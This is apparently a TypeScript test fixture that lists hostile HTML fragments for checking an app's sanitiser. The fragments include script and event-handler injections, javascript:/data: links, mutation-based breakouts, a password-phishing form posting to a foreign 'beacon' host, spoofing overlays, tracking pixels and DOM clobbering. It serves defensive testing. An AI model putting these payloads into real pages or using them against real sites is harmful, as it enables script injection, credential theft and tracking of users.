// Hostile mark-up, one piece per row: scripts, handlers, javascript: and data: links, frames,
// forms, SVG with script, CSS tricks, tracking and clobbering. `HIT` stands for a call that tells
// the suite the piece ran; `BEACON` for an address on a foreign host that tells it the piece
// reached out. Each piece is wrapped in `<div data-piece="id">` so that what survives of it can be
// found on the screen.

export interface HostilePiece {
  id: string;
  what: string;
  markup: string;
}

const ROWS: [what: string, markup: string][] = [
  ['script element', '<script>HIT</script><p>Programme news</p>'],
  ['image error handler', '<img src="x" onerror="HIT">'],
  ['SVG load handler', '<svg onload="HIT"><circle r="4"/></svg>'],
  ['script inside SVG', '<svg><script>HIT</script></svg>'],
  ['javascript: link', '<a href="javascript:HIT">Read more</a>'],
  ['javascript: link hidden by entities and a tab', '<a href="&#106;ava&#x09;script&colon;HIT">Read more</a>'],
  ['data: link to a page with script', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Open the offer</a>'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">Open</a>'],
  ['frame with a javascript: address', '<iframe src="javascript:parent.HIT"></iframe>'],
  ['frame with its own document', '<iframe srcdoc="&lt;script&gt;parent.HIT&lt;/script&gt;"></iframe>'],
  ['object with a data: page', '<object data="data:text/html,&lt;script&gt;parent.HIT&lt;/script&gt;"></object>'],
  ['embed from a foreign host', '<embed src="BEACON">'],
  [
    'form asking for the password',
    '<form action="BEACON" method="post"><input name="password" placeholder="Confirm your password"><button>Confirm</button></form>',
  ],
  ['input that runs on focus', '<input autofocus onfocus="HIT">'],
  ['details that run when opened', '<details open ontoggle="HIT"><summary>More</summary>Terms</details>'],
  ['body load handler', '<body onload="HIT"><p>Offer</p></body>'],
  [
    'mutation through MathML and style',
    '<math><mtext><table><mglyph><style><img src=x onerror="HIT"></style></mglyph></table></mtext></math>',
  ],
  ['noscript attribute breakout', '<noscript><p title="</noscript><img src=x onerror=HIT>"></p></noscript>'],
  ['style element hiding the app and loading a sheet', '<style>body{display:none!important}@import url("BEACON");</style><p>Styled</p>'],
  ['overlay over the whole app', '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">Your session has expired</div>'],
  ['dialog spoofing the app', '<dialog open class="qe-dialog"><p class="qe-dialog__message">Enter your password again</p></dialog>'],
  ['tracking picture on a foreign host', '<img src="BEACON" width="1" height="1" alt="">'],
  ['style sheet from a foreign host', '<link rel="stylesheet" href="BEACON">'],
  ['refresh to a javascript: address', '<meta http-equiv="refresh" content="0;url=javascript:HIT">'],
  ['base address for the whole page', '<base href="BEACON/"><p>Base</p>'],
  ['javascript: link inside SVG', '<svg><a xlink:href="javascript:HIT"><text y="20">Tap here</text></a></svg>'],
  ['SVG animation handlers', '<svg><animate onbegin="HIT" attributeName="x" dur="1s"/><set attributeName="onmouseover" to="HIT"/></svg>'],
  ['click handler on a link', '<a href="#" onclick="HIT">Tap to see details</a>'],
  ['media source error handler', '<video><source onerror="HIT"></video>'],
  ['background from a foreign host', '<div style="background:url(BEACON)">Offer</div>'],
  ['picture set from a foreign host', '<img srcset="BEACON 1x" alt="">'],
  ['link that pings a foreign host', '<a href="https://example.com/offer" ping="BEACON">Offer</a>'],
  ['frame inside SVG foreign object', '<svg><foreignObject><iframe src="javascript:parent.HIT"></iframe></foreignObject></svg>'],
  ['clobbering the document', '<img name="getElementById" src="x"><form id="__qeApp"></form>'],
  ['marquee start handler', '<marquee onstart="HIT">Limited offer</marquee>'],
];

/** Every piece, with the calls and addresses filled in for the given beacon host. */
export function hostilePieces(beaconBase: string): HostilePiece[] {
  return ROWS.map(([what, markup], i) => {
    const id = `h${String(i + 1).padStart(2, '0')}`;
    return { id, what, markup: markup.replaceAll('HIT', `__hit('${id}')`).replaceAll('BEACON', `${beaconBase}${id}`) };
  });
}

export const wrapPiece = (piece: HostilePiece) => `<div data-piece="${piece.id}">${piece.markup}</div>`;
